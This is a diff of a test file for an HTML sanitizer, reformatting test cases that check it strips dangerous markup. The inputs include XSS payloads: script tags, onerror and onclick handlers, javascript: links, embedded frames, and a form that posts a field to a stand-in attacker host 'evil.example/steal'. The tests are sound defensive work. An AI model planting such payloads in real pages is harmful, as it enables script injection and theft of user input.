@@ -13,16 +13,34 @@ describe('sanitizeHtml', () => {
     ['a script', '<p>Hi</p><script>window.x=1</script>', 'script'],
     ['an inline handler', '<img src="x" onerror="window.x=1"><p onclick="x()">t</p>', '[onerror], [onclick]'],
     ['a javascript: link', '<a href="javascript:alert(1)">t</a>', 'a[href^="javascript"]'],
-    ['a remote form', '<form action="https://evil.example/steal"><input name="p"><button>Go</button></form>', 'form, input, button'],
-    ['a form action on a button', '<button formaction="https://evil.example">x</button>', 'button, [formaction]'],
-    ['a frame', '<iframe src="https://evil.example"></iframe><object data="x"></object><embed src="y">', 'iframe, object, embed'],
-    ['an svg handler', '<svg><a xlink:href="javascript:alert(1)"><circle onload="x()"/></a></svg>', '[onload], a[href^="javascript"]'],
+    [
+      'a remote form',
+      '<form action="https://evil.example/steal"><input name="p"><button>Go</button></form>',
+      'form, input, button',
+    ],
+    [
+      'a form action on a button',
+      '<button formaction="https://evil.example">x</button>',
+      'button, [formaction]',
+    ],
+    [
+      'a frame',
+      '<iframe src="https://evil.example"></iframe><object data="x"></object><embed src="y">',
+      'iframe, object, embed',
+    ],
+    [
+      'an svg handler',
+      '<svg><a xlink:href="javascript:alert(1)"><circle onload="x()"/></a></svg>',
+      '[onload], a[href^="javascript"]',
+    ],
   ])('drops %s', (_case, html, selector) => {
     expect(parsed(html).querySelectorAll(selector)).toHaveLength(0);
   });
 
   it('keeps the readable content: headings, paragraphs, lists and links', () => {
-    const box = parsed('<h3>About</h3><p>One <b>two</b></p><ul><li>a</li></ul><a href="https://example.org">x</a>');
+    const box = parsed(
+      '<h3>About</h3><p>One <b>two</b></p><ul><li>a</li></ul><a href="https://example.org">x</a>',
+    );
     expect(box.querySelector('h3')?.textContent).toBe('About');
     expect(box.querySelector('b')?.textContent).toBe('two');
     expect(box.querySelectorAll('li')).toHaveLength(1);
